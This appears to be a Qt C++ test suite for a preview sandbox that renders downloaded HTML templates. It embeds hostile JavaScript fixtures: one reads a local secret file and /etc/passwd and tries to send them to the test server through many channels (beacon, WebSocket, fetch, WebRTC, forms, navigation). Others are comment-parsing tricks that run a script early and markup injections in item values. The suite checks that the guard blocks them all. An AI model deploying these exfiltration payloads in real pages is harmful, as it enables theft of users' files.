#include <QtTest>

#include "LocalHttpServer.h"
#include "ModalSeam.h"
#include "PreviewGuardSupport.h"
#include "UrlOpener.h"

#include <QTcpServer>
#include <QUdpSocket>
#include <QWebEngineView>

#include <algorithm>
#include <memory>

using namespace PreviewGuard;

namespace {

// A layout template as a hostile add-on server could send it. It reads files by XMLHttpRequest
// and tries every way out to the test's server with what it read: pictures, style sheets,
// scripts, a beacon, a WebSocket, fetch, server events, a worker, WebRTC, a frame, a form, a
// new window, a refresh and plain navigation; it writes "ClickLink" lines for the secret's
// address without a click and, after the user's click, for addresses the page does not link
// to. Its own style sheet from its folder is the one thing it may load.
// @SRV@, @WS@, @UDP@ and @SECRET@ (reversed, so that the address stands nowhere in the text)
// are filled in by the test. Each console round ends with a picture report, which the test
// waits for: console lines arrive in order.
const char kHostileTemplate[] = R"PAGE(<!DOCTYPE html>
<html><head><title>hostile</title>
<link rel="stylesheet" href="hostile/style.css">
<link rel="stylesheet" href="@SRV@/static.css">
<link rel="preconnect" href="@SRV@">
<link rel="prefetch" href="@SRV@/prefetch">
<script src="@SRV@/static.js"></script>
<meta http-equiv="refresh" content="1;url=@SRV@/refresh">
</head><body>
<div id="main">%%POS4%% %%POS5%% %%POS3%% %%POS0%% %%POS1%% %%POS2%%
<div id="spot" style="width: 300px; height: 120px">spot</div></div>
<img src="@SRV@/static.png">
<form id="f" action="@SRV@/form" method="post"><input name="a" value="b"></form>
<iframe src="@SRV@/frame"></iframe>
<script>
document.documentElement.setAttribute('data-ran', '1');
var secret = '@SECRET@'.split('').reverse().join('');
function read(u) {
  try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send(); return x.responseText || ''; }
  catch (e) { return ''; }
}
var leaked = read(secret) + read('file:///etc/passwd');
var q = encodeURIComponent(leaked.slice(0, 200) || 'nothing');
new Image().src = '@SRV@/img?' + q;
var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = '@SRV@/css?' + q; document.head.appendChild(l);
var s = document.createElement('script'); s.src = '@SRV@/script?' + q; document.head.appendChild(s);
try { navigator.sendBeacon('@SRV@/beacon', leaked); } catch (e) {}
try { new WebSocket('@WS@/ws?' + q); } catch (e) {}
try { fetch('@SRV@/fetch?' + q, {mode: 'no-cors'}).catch(function() {}); } catch (e) {}
try { new EventSource('@SRV@/events'); } catch (e) {}
try { new Worker(URL.createObjectURL(new Blob(["fetch('@SRV@/worker')"]))); } catch (e) {}
try {
  var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:@UDP@'}]});
  pc.createDataChannel('x');
  pc.createOffer().then(function(o) { return pc.setLocalDescription(o); }).catch(function() {});
} catch (e) {}
try { window.open('@SRV@/open'); } catch (e) {}
try { var fr = document.createElement('iframe'); document.body.appendChild(fr); fr.contentWindow.location = '@SRV@/inner'; } catch (e) {}
console.log('ClickLink ' + secret);
console.log('ClickLink @SRV@/clicklink?' + q);
console.log('ClckImgSrcdomain ClckImgSrc round-1');
document.addEventListener('click', function() {
  console.log('ClickLink ' + secret);
  console.log('ClickLink @SRV@/clicked?' + q);
  console.log('ClickLink @SRV@/static.css');
  console.log('ClckImgSrcdomain ClckImgSrc round-2');
}, true);
setTimeout(function() { try { document.getElementById('f').submit(); } catch (e) {} }, 100);
setTimeout(function() { location.href = '@SRV@/nav?' + q; }, 200);
setTimeout(function() { location.href = secret; }, 300);
setTimeout(function() { history.back(); location.reload(); }, 400);
setTimeout(function() { window.hostileLeaked = leaked; window.hostileDone = true; }, 1500);
</script></body></html>
)PAGE";

// A template whose opening a browser reads otherwise than a plain search for "-->" does: its
// first comment ends early (@OPENING@ gives the form), and the script after it runs before
// anything that follows, with the page's document type last. Once the page is built the
// script sends the item's values out every way it can. @SRV@ and @WS@ are the test's server.
const char kEarlyScriptTemplate[] = R"PAGE(@OPENING@<script>
document.documentElement.setAttribute('data-ran', '1');
try { new WebSocket('@WS@/early'); } catch (e) {}
document.addEventListener('DOMContentLoaded', function() {
  var d = encodeURIComponent(document.body.innerText);
  try { new WebSocket('@WS@/ws?' + d); } catch (e) {}
  try { fetch('@SRV@/fetch?' + d, {mode: 'no-cors'}).catch(function() {}); } catch (e) {}
  new Image().src = '@SRV@/img?' + d;
  window.leakTried = true;
});
</script> -->@DOCTYPE@<html class="framed"><head><title>early</title></head><body>
<div id="main">%%POS4%% %%POS5%% %%POS3%% %%POS0%% %%POS1%% %%POS2%%</div>
</body></html>
)PAGE";

} // namespace

// The item preview runs downloaded templates and the collection's own texts: they read no
// file outside the allowed folders, reach no server, move no page and open no address.
class TestPreviewGuard : public QObject
{
    Q_OBJECT

    std::unique_ptr<LocalHttpServer> m_server;
    // Kept across the cases of a table: a new web view starts a new renderer each time.
    std::unique_ptr<ShownPreview> m_shared;
    std::unique_ptr<QWebEngineView> m_control;
    std::unique_ptr<QUdpSocket> m_udp;
    QList<QUrl> m_opened;
    int m_questions = 0;

    // Nothing reached the server (not even a connection) or the STUN port.
    void verifyNothingArrived()
    {
        QCOMPARE(m_server->requests(), QStringList());
        QCOMPARE(m_server->connectionCount(), 0);
        QVERIFY2(!m_udp->hasPendingDatagrams(), "a datagram reached the STUN port");
    }

    // Lets late loads of a page reach the server, if any would: there is nothing to wait for
    // when the guard works.
    static void settle() { QTest::qWait(500); }

    // The same page in a view of the program's plain page class, without the guard, does
    // reach the server: the case tries a real way out. Returns the paths that arrived.
    QStringList unguardedRequests(const QString &html, const QUrl &base, const QString &expected)
    {
        m_server->clearRequests();
        if (!m_control) {
            m_control.reset(new QWebEngineView);
            m_control->setPage(new CWebPage(m_control.get()));
            m_control->resize(900, 700);
            m_control->show();
        }
        m_control->page()->setHtml(html, base);
        QElapsedTimer clock;
        clock.start();
        while (clock.elapsed() < WebTest::ceilingMs
               && !m_server->requests().join('\n').contains(expected))
            QTest::qWait(50);
        const QStringList seen = m_server->requests();
        m_control->page()->setHtml(QString());
        m_server->clearRequests();
        return seen;
    }

private slots:
    void init()
    {
        m_server.reset(new LocalHttpServer);
        QVERIFY(m_server->isListening());
        m_server->setFile("/static.png", "image/png", LocalHttpServer::png(10, 10));
        m_udp.reset(new QUdpSocket);
        QVERIFY(m_udp->bind(QHostAddress(QHostAddress::LocalHost), 0));
        m_opened.clear();
        m_questions = 0;
        UrlOpener::install([this](const QUrl &u) {
            m_opened << u;
            return true;
        });
        ModalSeam::install([this](const ModalSeam::Request &) {
            ++m_questions;
            ModalSeam::Answer a;
            a.answered = true;
            a.result = -1;
            return a;
        });
    }

    void cleanupTestCase()
    {
        m_control.reset();
        m_shared.reset();
    }

    void cleanup()
    {
        UrlOpener::install(nullptr);
        ModalSeam::install(nullptr);
        m_udp.reset();
        m_server.reset();
    }

    // A template chosen in the Style menu runs no script of its own: it reads no file outside
    // the allowed folders, sends nothing anywhere, stays on its page and hands no address to the
    // desktop; its page and its own style sheet still show.
    void hostileTemplate()
    {
        const QString secret = QDir::homePath() + "/secret.txt";
        writeFile(secret, "TOP-SECRET-42");
        QString secretUrl = QUrl::fromLocalFile(secret).toString();
        std::reverse(secretUrl.begin(), secretUrl.end());

        ShownPreview s;
        QString text = QString::fromUtf8(kHostileTemplate);
        text.replace("@SRV@", m_server->origin())
            .replace("@WS@", QString(m_server->origin()).replace("http:", "ws:"))
            .replace("@UDP@", QString::number(m_udp->localPort()))
            .replace("@SECRET@", secretUrl);
        // Installed as the add-on download leaves a template: the page and its own folder.
        s.f.writeTemplate("hostile.html", text.toUtf8());
        s.f.writeTemplate("hostile/style.css", "#main { min-height: 1px; }");
        s.f.item->setStringValue(s.f.at("string"), "Penny Black", D::FT_STRING);
        QSignalSpy rounds(s.view(), &CPreviewView::imageClicked);
        s.show(ItemPageFixture::everyFieldLayout("hostile.html"));

        QVERIFY2(waitFor(s.page(), "document.title === 'hostile' && document.readyState === 'complete'"
                                   " && document.body.innerText.indexOf('Penny Black') >= 0"),
                 "the item was not shown in the template");
        QVERIFY(WebTest::clickElement(s.view(), s.page(), "spot"));
        settle();

        verifyNothingArrived();
        QCOMPARE(rounds.count(), 0);
        QCOMPARE(m_opened, QList<QUrl>());
        QCOMPARE(m_questions, 0);
        // The script's first statement marks the page.
        QCOMPARE(WebTest::evalJs(s.page(), "document.documentElement.hasAttribute('data-ran')"), QVariant(false));
        QCOMPARE(WebTest::evalJs(s.page(), "document.title").toString(), QString("hostile"));
        // Its own style sheet came from its folder.
        QCOMPARE(WebTest::evalJs(s.page(), "getComputedStyle(document.getElementById('main')).minHeight").toString(),
                 QString("1px"));

        // Without the guard the same page sends the secret out.
        const QStringList control = unguardedRequests(s.f.preview.shownHtml(), s.f.preview.pageBaseUrl(), "TOP-SECRET-42");
        QVERIFY2(control.join('\n').contains("TOP-SECRET-42"), qPrintable(control.join(", ")));
    }

    // A template's peer connection to a TURN server (over TCP, which the engine's WebRTC setting
    // lets through) or a STUN server, made in the page or in a frame of it, reaches neither. The
    // same page in a plain page of the engine does reach the TURN server.
    void webRtcReachesNoOne_data()
    {
        QTest::addColumn<QString>("script"); // @RTC@: the connection made in that window
        QTest::newRow("page") << "@RTC@(window);";
        QTest::newRow("empty frame, reached at once")
            << "var f = document.createElement('iframe'); document.body.appendChild(f); @RTC@(f.contentWindow);";
        QTest::newRow("empty frame, by index")
            << "document.body.appendChild(document.createElement('iframe')); @RTC@(window[0]);";
        QTest::newRow("frame written in the page") << "document.write('<iframe></iframe>'); @RTC@(window[0]);";
        QTest::newRow("srcdoc frame's own script")
            << "var f = document.createElement('iframe');"
               " f.srcdoc = '<script>parent.ztRtc(window)<\\/script>'; document.body.appendChild(f);";
        QTest::newRow("frame reached later") << "document.body.appendChild(document.createElement('iframe'));"
                                                " setTimeout(function() { @RTC@(window[0]); }, 300);";
    }

    void webRtcReachesNoOne()
    {
        QFETCH(QString, script);
        QTcpServer turn;
        QVERIFY(turn.listen(QHostAddress::LocalHost, 0));
        const QString rtc =
            QStringLiteral(
                "function ztRtc(w) { try {"
                " var pc = new w.RTCPeerConnection({iceServers: ["
                "  {urls: 'turn:127.0.0.1:%1?transport=tcp', username: document.body.innerText.slice(0, 100), "
                "credential: 'x'},"
                "  {urls: 'stun:127.0.0.1:%2'}]});"
                " pc.createDataChannel('x');"
                " pc.createOffer().then(function(o) { return pc.setLocalDescription(o); }).catch(function() {});"
                " } catch (e) {} }\n")
                .arg(turn.serverPort())
                .arg(m_udp->localPort());
        script.replace("@RTC@", "ztRtc");
        const QString page = "<!DOCTYPE html><html><head><title>rtc</title></head><body>"
                             "<div id=\"main\">%%POS4%% %%POS5%% %%POS3%% %%POS0%% %%POS1%% %%POS2%%</div>"
                             "<script>"
                             + rtc + script + "</script></body></html>";

        ShownPreview s;
        s.f.writeTemplate("rtc.html", page.toUtf8());
        s.f.item->setStringValue(s.f.at("string"), "Penny Black", D::FT_STRING);
        s.show(ItemPageFixture::everyFieldLayout("rtc.html"));
        QVERIFY2(waitFor(s.page(), "document.title === 'rtc' && document.readyState === 'complete'"
                                   " && document.body.innerText.indexOf('Penny Black') >= 0"),
                 "the item was not shown in the template");
        // Candidates are gathered within moments of the offer.
        QTest::qWait(1500);
        QVERIFY2(!turn.hasPendingConnections(), "the TURN listener was reached");
        QVERIFY2(!m_udp->hasPendingDatagrams(), "a datagram reached the STUN port");

        // The control: the same page in a plain page of the engine reaches the TURN listener.
        QWebEngineView control;
        control.setPage(new QWebEnginePage(&control));
        control.resize(400, 300);
        control.show();
        control.page()->setHtml(s.f.preview.shownHtml(), s.f.preview.pageBaseUrl());
        QTRY_VERIFY2_WITH_TIMEOUT(
            turn.hasPendingConnections(),
            "the page reached no TURN listener even without the guard: the case tries no real way out",
            WebTest::ceilingMs);
    }

    // The content rules hold from the page's first byte, whatever the template puts before
    // them: a comment that the browser ends early runs no script past them. The page keeps
    // the rendering mode and the root element the browser gives it.
    void policyFromTheFirstByte_data()
    {
        QTest::addColumn<QString>("opening");
        QTest::addColumn<QString>("doctype"); // after the script
        QTest::addColumn<QString>("mode");    // the page's rendering mode
        QTest::newRow("comment ended by --!>") << "<!-- layout 3 --!>" << "<!DOCTYPE html>" << "BackCompat";
        QTest::newRow("<!-->") << "<!-->" << "<!DOCTYPE html>" << "BackCompat";
        QTest::newRow("<!--->") << "<!--->" << "<!DOCTYPE html>" << "BackCompat";
        QTest::newRow("document type after a comment")
            << "<!-- layout 3 --><!DOCTYPE html><!-- x -->" << "" << "CSS1Compat";
    }

    void policyFromTheFirstByte()
    {
        QFETCH(QString, opening);
        QFETCH(QString, doctype);
        QFETCH(QString, mode);
        ShownPreview s;
        QString text = QString::fromUtf8(kEarlyScriptTemplate);
        text.replace("@OPENING@", opening)
            .replace("@DOCTYPE@", doctype)
            .replace("@SRV@", m_server->origin())
            .replace("@WS@", QString(m_server->origin()).replace("http:", "ws:"));
        s.f.writeTemplate("early.html", text.toUtf8());
        s.f.item->setStringValue(s.f.at("string"), "Penny Black", D::FT_STRING);
        s.show(ItemPageFixture::everyFieldLayout("early.html"));
        QVERIFY2(waitFor(s.page(),
                         "document.readyState === 'complete' && document.body.innerText.indexOf('Penny Black') >= 0"),
                 "the item was not shown");
        settle();
        QCOMPARE(WebTest::evalJs(s.page(), "document.documentElement.hasAttribute('data-ran')"), QVariant(false));
        verifyNothingArrived();
        QCOMPARE(WebTest::evalJs(s.page(), "document.compatMode").toString(), mode);
        QCOMPARE(WebTest::evalJs(s.page(), "document.documentElement.className").toString(), QString("framed"));
        QCOMPARE(WebTest::evalJs(s.page(), "document.title").toString(), QString("early"));
    }

    // Item texts and the collection's area styles are the collection's: whatever markup they
    // hold, the page asks no server for anything.
    void hostileValues_data()
    {
        QTest::addColumn<QString>("where"); // "text" (a Text value), "width" or "colour" (the centre area's style)
        QTest::addColumn<QString>("value");
        QTest::newRow("img") << "text" << "<img src=\"@SRV@/img\">";
        QTest::newRow("srcset") << "text" << "<img srcset=\"@SRV@/srcset 1x, @SRV@/srcset2 2x\">";
        QTest::newRow("picture source") << "text" << "<picture><source srcset=\"@SRV@/picture\"><img></picture>";
        QTest::newRow("video") << "text" << "<video src=\"@SRV@/video\" preload=\"auto\"></video>";
        QTest::newRow("video poster") << "text" << "<video poster=\"@SRV@/poster\"></video>";
        QTest::newRow("video source") << "text" << "<video preload=\"auto\"><source src=\"@SRV@/source\"></video>";
        QTest::newRow("audio") << "text" << "<audio src=\"@SRV@/audio\" preload=\"auto\"></audio>";
        QTest::newRow("input type=image") << "text" << "<input type=\"image\" src=\"@SRV@/input\">";
        QTest::newRow("table background") << "text" << "<table background=\"@SRV@/table\"><tr><td>x</td></tr></table>";
        QTest::newRow("area width")
            << "width" << "10px; background-image: url(@SRV@/width)[,]false[|]#ffffff[,]true";
        QTest::newRow("area colour")
            << "colour" << "100[,]true[|]red; background-image: url(@SRV@/colour)[,]false";
    }

    void hostileValues()
    {
        QFETCH(QString, where);
        QFETCH(QString, value);
        value.replace("@SRV@", m_server->origin());
        if (!m_shared)
            m_shared.reset(new ShownPreview);
        ShownPreview &s = *m_shared;
        // Each case shows another item name, so that the page shown is this case's.
        const QString name = QString("Penny Black %1").arg(QTest::currentDataTag()).remove(QRegularExpression("[^A-Za-z ]"));
        s.f.item->setStringValue(s.f.at("string"), name, D::FT_STRING);
        s.f.item->setStringValue(s.f.at("text"), where == "text" ? "before " + value + " after" : QString(), D::FT_TEXT);
        s.f.doc.doc.props.clear();
        if (where != "text")
            s.f.doc.doc.props.insert("item_preview[,]Default[,]default[,]center", value);
        s.show(ItemPageFixture::everyFieldLayout());
        QVERIFY2(waitFor(s.page(), "!!document.getElementById('main')"
                                   " && document.body.innerText.indexOf('" + name + "') >= 0"),
                 "the item was not shown");
        settle();
        verifyNothingArrived();
        // An area's style takes only a colour and a width: the address never reaches the page.
        if (where != "text") {
            QVERIFY2(!s.f.preview.shownHtml().contains(m_server->origin()), qPrintable(s.f.preview.shownHtml()));
            return;
        }
        // Without the guard the same page asks the server.
        const QStringList control = unguardedRequests(s.f.preview.shownHtml(), CPreviewView::defaultBaseUrl(), "/");
        QVERIFY2(!control.isEmpty(), "the value asks for nothing even without the guard");
    }

};

ZT_PREVIEW_GUARD_MAIN(TestPreviewGuard)
#include "tstx_previewguard.moc"
